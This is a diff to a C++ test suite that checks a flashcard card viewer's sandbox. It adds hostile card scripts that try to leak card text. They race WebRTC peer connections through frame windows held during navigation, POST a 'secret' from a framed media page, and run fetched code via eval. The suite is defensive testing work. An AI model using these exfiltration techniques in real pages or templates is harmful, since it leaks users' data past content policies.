@@ -1,10 +1,10 @@
 // Hostile cards: each row is a field whose script tries to send the card's text out in a way no content
-// policy governs (WebRTC from the page or from any frame it has or makes), by running code that it
-// fetched (a style sheet's custom property given to eval and its kin), or from a page of the media files
-// it frames, whose own text tries to keep the page policy out. Each runs on the question side and again
-// on the answer side; a TCP listener (TURN over TCP) and a UDP listener (STUN) on an address of this
-// machine other than loopback (the engine skips TURN servers on loopback) and an HTTP listener on
-// 127.0.0.1 must receive nothing.
+// policy governs (WebRTC from the page or from any frame it has or makes, also from the window of a frame
+// that it holds while the frame loads a new document), by running code that it fetched (a style sheet's
+// custom property given to eval and its kin), or from a page of the media files it frames, whose own text
+// tries to keep the page policy out. Each runs on the question side and again on the answer side; a TCP
+// listener (TURN over TCP) and a UDP listener (STUN) on an address of this machine other than loopback
+// (the engine skips TURN servers on loopback) and an HTTP listener on 127.0.0.1 must receive nothing.
 
 #include "CardViewFixture.h"
 #include "FakeService.h"
@@ -17,6 +17,7 @@
 #include "component/CardViewController.h"
 
 #include <QDir>
+#include <QFile>
 #include <QHostAddress>
 #include <QNetworkInterface>
 #include <QTcpServer>
@@ -74,8 +75,11 @@ struct Listeners
 };
 
 // Every attempt the row makes pushes 'refused' or 'made' to `attempts` (tryCode: whether it threw;
-// tryRun: whether the fetched code ran at once); `sent` holds the row's promises, after which the side
-// is done.
+// tryRun: whether the fetched code ran at once; tryReach: a window that cannot be reached at all is
+// refused; a framed page posts its own); `sent` holds the row's promises, after which the side is done.
+// race: a frame in a closed shadow root, its window held while it is empty, is moved to new documents
+// by `steps` (the first at once, each next one at the frame's next load) while the held window is
+// polled every 0 ms; a constructor seen there is tried at once.
 const char* const kPrelude = "<script>"
                              "var attempts = [], sent = [];"
                              "function tryPeer(w) {"
@@ -92,6 +96,30 @@ const char* const kPrelude = "<script>"
                              "function tryRun(run) {"
                              "  var before = window.ran || 0; try { run(); } catch (e) {}"
                              "  attempts.push((window.ran || 0) > before ? 'made' : 'refused');"
+                             "}"
+                             "function tryReach(reach) {"
+                             "  var w; try { w = reach(); } catch (e) { attempts.push('refused'); return; } tryPeer(w);"
+                             "}"
+                             "addEventListener('message', function (e) {"
+                             "  if (e.data === 'made' || e.data === 'refused') attempts.push(e.data);"
+                             "});"
+                             "function race(steps) {"
+                             "  var root = document.body.appendChild(document.createElement('div'))"
+                             "    .attachShadow({mode: 'closed'});"
+                             "  var f = root.appendChild(document.createElement('iframe')), w = f.contentWindow;"
+                             "  var tried = false, done = false, step = 0;"
+                             "  function poll() {"
+                             "    var peer; try { peer = w.RTCPeerConnection; } catch (e) {}"
+                             "    if (typeof peer === 'function' && !tried) { tried = true; tryPeer(w); }"
+                             "    if (!done) setTimeout(poll, 0);"
+                             "  }"
+                             "  sent.push(new Promise(function (finish) {"
+                             "    function next() {"
+                             "      if (step < steps.length) { try { steps[step++](f, w); return; } catch (e) {} }"
+                             "      done = true; poll(); if (!tried) attempts.push('refused'); finish();"
+                             "    }"
+                             "    f.addEventListener('load', next); next(); poll();"
+                             "  }));"
                              "}"
                              "</script>";
 
@@ -118,12 +146,12 @@ void PrintTo(const HostileCard& card, std::ostream* os)
 const char* const kFetchedCode =
     "window.ran = (window.ran || 0) + 1; new Image().src = WEB + 'ran-' + document.getElementById('text').textContent;";
 
-// What a framed page of the media files tries in its own window: eval, and a fetch carrying the card's text.
-const char* const kFramedAttempts =
-    "parent.tryCode(function () { eval('1'); });"
-    "parent.sent.push(fetch(parent.WEB + 'leak', {method: 'POST', body: parent.document.getElementById('text')"
-    "  .textContent}).then(function () { parent.attempts.push('made'); },"
-    "  function () { parent.attempts.push('refused'); }));";
+// What a framed page of the media files tries in its own window, told the HTTP listener's address by its
+// fragment: eval, and a fetch carrying a secret. It posts each outcome to the card.
+const char* const kFramedAttempts = "function report(what) { parent.postMessage(what, '*'); }"
+                                    "try { eval('1'); report('made'); } catch (e) { report('refused'); }"
+                                    "fetch(location.hash.slice(1) + 'leak', {method: 'POST', body: 'secret'})"
+                                    "  .then(function () { report('made'); }, function () { report('refused'); });";
 
 class CardPageEscapes : public CardViewFixture, public testing::WithParamInterface<HostileCard>
 {
@@ -195,10 +223,12 @@ const char* const kAppendedFrames =
     "var b = document.createElement('iframe'); b.src = 'own.html'; document.body.appendChild(b);"
     "tryPeer(frames[frames.length - 1]);"
     "document.body.insertAdjacentHTML('beforeend', '<iframe name=\"inserted\"></iframe>'); tryPeer(window.inserted);"
-    "var c = a.contentDocument.body.appendChild(a.contentDocument.createElement('iframe')); "
-    "tryPeer(a.contentWindow[0]);"
+    "tryReach(function () {"
+    "  var inner = a.contentDocument; inner.body.appendChild(inner.createElement('iframe')); return a.contentWindow[0];"
+    "});"
     "var host = document.body.appendChild(document.createElement('div')).attachShadow({mode: 'closed'});"
-    "host.innerHTML = '<iframe></iframe>'; tryPeer(host.firstChild.contentDocument.defaultView);"
+    "host.innerHTML = '<iframe></iframe>';"
+    "tryReach(function () { return host.firstChild.contentDocument.defaultView; });"
     "</script>";
 // A page that first replaces the built-ins a guard would call, and adds to Object.prototype.
 const char* const kReplacedBuiltIns =
@@ -262,10 +292,12 @@ const char* const kShadowRootFrames =
     "var closedRoot = document.body.appendChild(document.createElement('div')).attachShadow({mode: 'closed'});"
     "closedRoot.appendChild(named(document, 'inClosed')); tryPeer(window.open('', 'inClosed'));"
     "tryPeer(window.open('', 'declared'));"
-    "var blank = document.body.appendChild(document.createElement('iframe')).contentDocument;"
-    "var deep = blank.body.appendChild(blank.createElement('div')).attachShadow({mode: 'closed'});"
-    "deep.appendChild(named(blank, 'deep')); tryPeer(window.open('', 'deep'));"
-    "tryPeer(window.open('', 'inOpen').open('', 'inClosed'));"
+    "tryReach(function () {"
+    "  var blank = document.body.appendChild(document.createElement('iframe')).contentDocument;"
+    "  var deep = blank.body.appendChild(blank.createElement('div')).attachShadow({mode: 'closed'});"
+    "  deep.appendChild(named(blank, 'deep')); return window.open('', 'deep');"
+    "});"
+    "tryReach(function () { return window.open('', 'inOpen').open('', 'inClosed'); });"
     "</script>";
 
 // Framed pages whose text holds "<head" before their head: in a comment, a script's string, an attribute.
@@ -275,7 +307,17 @@ const char* const kHeadInAScriptString =
     "<script>var s = '<head>';</script><html><head><script src=\"attempts.js\"></script></head></html>";
 const char* const kHeadInAnAttribute =
     "<html data-x=\"<head>\"><head><script src=\"attempts.js\"></script></head></html>";
-const char* const kFramesThePage = "<iframe src=\"framed.html\"></iframe>";
+const char* const kFramesThePage = "<script>var framed = document.createElement('iframe');"
+                                   " framed.src = 'framed.html#' + WEB; document.body.appendChild(framed);</script>";
+
+// A frame moved to new documents while a card polls the window it held: its inline source set once and
+// twice, a page of the media files, and a reload through the held window.
+const char* const kSrcdocOnce = "<script>race([function (f) { f.srcdoc = '<p>one</p>'; }]);</script>";
+const char* const kSrcdocTwice =
+    "<script>race([function (f) { f.srcdoc = '<p>one</p>'; }, function (f) { f.srcdoc = '<p>two</p>'; }]);</script>";
+const char* const kMediaPageInAFrame = "<script>race([function (f) { f.src = 'framed.html'; }]);</script>";
+const char* const kReloadThroughTheHeldWindow =
+    "<script>race([function (f) { f.srcdoc = '<p>one</p>'; }, function (f, w) { w.location.reload(); }]);</script>";
 
 INSTANTIATE_TEST_SUITE_P(
     Table, CardPageEscapes,
@@ -287,7 +329,11 @@ INSTANTIATE_TEST_SUITE_P(
                     HostileCard{"framedMediaPage", kFramedMediaPage, 2},
                     HostileCard{"framedPageWithAHeadInAComment", kFramesThePage, 2, kHeadInAComment},
                     HostileCard{"framedPageWithAHeadInAScriptString", kFramesThePage, 2, kHeadInAScriptString},
-                    HostileCard{"framedPageWithAHeadInAnAttribute", kFramesThePage, 2, kHeadInAnAttribute}),
+                    HostileCard{"framedPageWithAHeadInAnAttribute", kFramesThePage, 2, kHeadInAnAttribute},
+                    HostileCard{"srcdocOnceWhilePolled", kSrcdocOnce, 1, nullptr, true},
+                    HostileCard{"srcdocTwiceWhilePolled", kSrcdocTwice, 1, nullptr, true},
+                    HostileCard{"mediaPageWhilePolled", kMediaPageInAFrame, 1, nullptr, true},
+                    HostileCard{"reloadWhilePolled", kReloadThroughTheHeldWindow, 1, nullptr, true}),
     [](const auto& info) { return std::string(info.param.name); });
 
 using CardPageScripts = CardViewFixture;
@@ -309,18 +355,26 @@ TEST_F(CardPageScripts, APlainPageOfTheProfileReachesTheTurnListener)
 
 // A template's own code still runs: its inline script (with the line ends of a Windows editor), its
 // inline handler (with character references), and the scripts of a page it frames from the media files
-// and of a frame's inline document.
-TEST_F(CardPageScripts, ATemplatesOwnScriptsHandlersAndFramedPagesRun)
+// and of a frame's inline document, which tell the card by messages (frames are origins of their own;
+// the framed page's text, with no charset of its own, reads as UTF-8). A font of the media files loads.
+TEST_F(CardPageScripts, ATemplatesOwnScriptsHandlersFramedPagesAndFontsRun)
 {
-    ASSERT_TRUE(writeFile(QDir(userFolder()).filePath(u("own frame.html")),
-                          "<html><head></head><body><script>\r\nparent.framedRan = 'yes';\r\n</script></body></html>"));
+    ASSERT_TRUE(writeFile(
+        QDir(userFolder()).filePath(u("own frame.html")),
+        "<html><head></head><body><p>\xE4\xB8\xAD\xE6\x96\x87</p><script>\r\n"
+        "parent.postMessage('framed ' + document.querySelector('p').textContent, '*');\r\n</script></body></html>"));
+    const QString font = u("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf");
+    ASSERT_TRUE(QFile::copy(font, QDir(userFolder()).filePath(u("_own.ttf")))) << "the tests need DejaVu Sans";
     CardViewController controller(addOwnTypeCard(
         {u("Front"), u("Back")},
-        u("<p id=\"word\">{{Front}}</p>"
+        u("<style>@font-face { font-family: own; src: url('_own.ttf'); }</style>"
+          "<p id=\"word\">{{Front}}</p>"
           "<button id=\"show\" onclick=\"this.textContent = &quot;shown&quot; + &#39;!&#39;\">?</button>"
-          "<script>\r\ndocument.getElementById('word').dataset.seen = 'yes';\r\n</script>"
+          "<script>\r\ndocument.getElementById('word').dataset.seen = 'yes';\r\n"
+          "addEventListener('message', function (e) { (window.heard = window.heard || []).push(e.data); });</script>"
           "<iframe src=\"own%20frame.html\"></iframe>"
-          "<iframe srcdoc=\"&lt;script&gt;parent.inlineFrameRan = &quot;yes&quot;;&lt;/script&gt;\"></iframe>"),
+          "<iframe srcdoc=\"&lt;script&gt;parent.postMessage(&quot;inline&quot;, &quot;*&quot;);"
+          "&lt;/script&gt;\"></iframe>"),
         u("{{FrontSide}}<hr id=answer>{{Back}}"), {u("apple"), u("pomme")}));
     auto card = show(controller);
     ASSERT_TRUE(waitForFills(*card, 1));
@@ -328,8 +382,10 @@ TEST_F(CardPageScripts, ATemplatesOwnScriptsHandlersAndFramedPagesRun)
     EXPECT_EQ(js(*card, u("document.getElementById('word').dataset.seen")), u("yes"));
     js(*card, u("document.getElementById('show').click(); 1"));
     EXPECT_EQ(js(*card, u("document.getElementById('show').textContent")), u("shown!"));
-    EXPECT_TRUE(waitFor([&] { return js(*card, u("window.framedRan")) == u("yes"); }, kTimeoutMs));
-    EXPECT_TRUE(waitFor([&] { return js(*card, u("window.inlineFrameRan")) == u("yes"); }, kTimeoutMs));
+    EXPECT_TRUE(waitFor([&] { return js(*card, u("(window.heard || []).length")) == 2; }, kTimeoutMs));
+    EXPECT_EQ(js(*card, u("heard.sort().join(',')")), u("framed 中文,inline"));
+    js(*card, u("document.fonts.load('10px own').then(function (faces) { window.ownFaces = faces.length; }); 1"));
+    EXPECT_TRUE(waitFor([&] { return js(*card, u("window.ownFaces")) == 1; }, kTimeoutMs)) << "the media font loads";
 }
 
 } // namespace
